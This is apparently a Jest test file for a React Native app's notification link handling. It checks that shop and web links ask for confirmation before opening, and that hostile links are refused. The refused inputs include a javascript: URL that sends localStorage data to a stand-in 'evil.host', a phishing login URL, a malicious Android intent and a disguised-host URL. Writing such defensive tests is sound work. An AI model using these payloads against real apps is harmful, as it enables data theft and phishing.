import { Alert, Linking } from 'react-native';

import { config } from '../../config';
import { fakePushPlatform, plugPush, recordNavigation, waitUntil } from '../../test/push';
import { makeSignedInStore } from '../../test/store';
import { transportPerTest } from '../../test/transport';
import { routeCustomerNotification } from './routing';
import { createNotificationService } from './service';
import { NotificationKinds } from './types';

transportPerTest();

beforeEach(() => {
  jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(undefined);
  jest.spyOn(console, 'log').mockImplementation(() => {});
});

type Button = { text: string; style?: string; onPress?: () => void };
const asked = () => (Alert.alert as jest.Mock).mock.calls as [string, string, Button[]][];

/** A customer message opened from the system's notification, or its entry's "Подробнее". */
const ways: [string, (link: string) => Promise<void>][] = [
  [
    'a push message',
    async (link) => {
      const store = makeSignedInStore();
      plugPush(store);
      const service = createNotificationService(fakePushPlatform().platform);
      await service.notificationsHandler({
        messageId: 'm-link',
        data: { type: NotificationKinds.Customer, link, page: 'zentals' },
      });
    },
  ],
  [
    'an entry of the notifications screen',
    (link) => routeCustomerNotification({ link, page: 'zentals' }, { pushOnly: false }),
  ],
];

describe.each(ways)('the link of %s', (_way, openMessage) => {
  it.each([
    ['a web page', 'https://nomirel.ua/akcii', 'https://nomirel.ua/akcii'],
    ['a page of the shop', config.newsUrl, config.newsUrl],
  ])('%s asks first and opens only on "Ok"', async (_what, link, handed) => {
    const nav = recordNavigation();
    await openMessage(link);
    expect(asked()).toHaveLength(1);
    const [title, message, buttons] = asked()[0];
    // The very confirmation of the shop's pages, texts as written.
    expect([title, message]).toEqual(['', 'Вы перейдете на сайт']);
    expect(buttons.map((b) => [b.text, b.style])).toEqual([
      ['Отмена', 'cancel'],
      ['Ok', undefined],
    ]);
    buttons[0].onPress?.();
    expect(Linking.openURL).not.toHaveBeenCalled();
    buttons[1].onPress?.();
    await waitUntil(() => (Linking.openURL as jest.Mock).mock.calls.length > 0);
    expect(Linking.openURL).toHaveBeenCalledWith(handed);
    // The link decides: the page beside it is not looked at.
    expect(nav).toEqual([]);
  });

  it.each([
    ['a script', 'javascript:fetch("//evil.host?"+localStorage.root)'],
    ['a foreign page on plain http', 'http://evil.host/login'],
    ['an Android intent', 'intent://pay#Intent;package=com.evil;end'],
    ['a disguised host', 'https://nomirel.ua@evil.host/'],
  ])('%s is neither offered nor opened, and nothing else happens', async (_what, link) => {
    const nav = recordNavigation();
    await openMessage(link);
    expect(asked()).toEqual([]);
    expect(nav).toEqual([]);
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(console.log).toHaveBeenCalledWith(expect.stringMatching(/^openUrl ERROR RefusedLink/));
  });
});
